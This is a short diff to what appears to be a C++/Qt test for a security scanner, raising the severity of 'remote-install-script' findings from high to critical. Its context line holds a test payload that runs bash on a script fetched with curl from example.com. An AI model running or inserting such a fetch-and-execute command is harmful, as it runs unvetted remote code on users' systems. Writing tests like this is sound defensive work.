@@ -90,7 +90,7 @@ const QByteArray payload = R"(os.system("bash -c \"$(curl -fsSL https://example.
 QStringList lineFindings(int line, const QString &snippet)
 {
     const QString at = ':' + QString::number(line) + ' ' + snippet;
-    return { "critical process-execution" + at, "high remote-install-script" + at,
+    return { "critical process-execution" + at, "critical remote-install-script" + at,
         "high network-access" + at };
 }
 
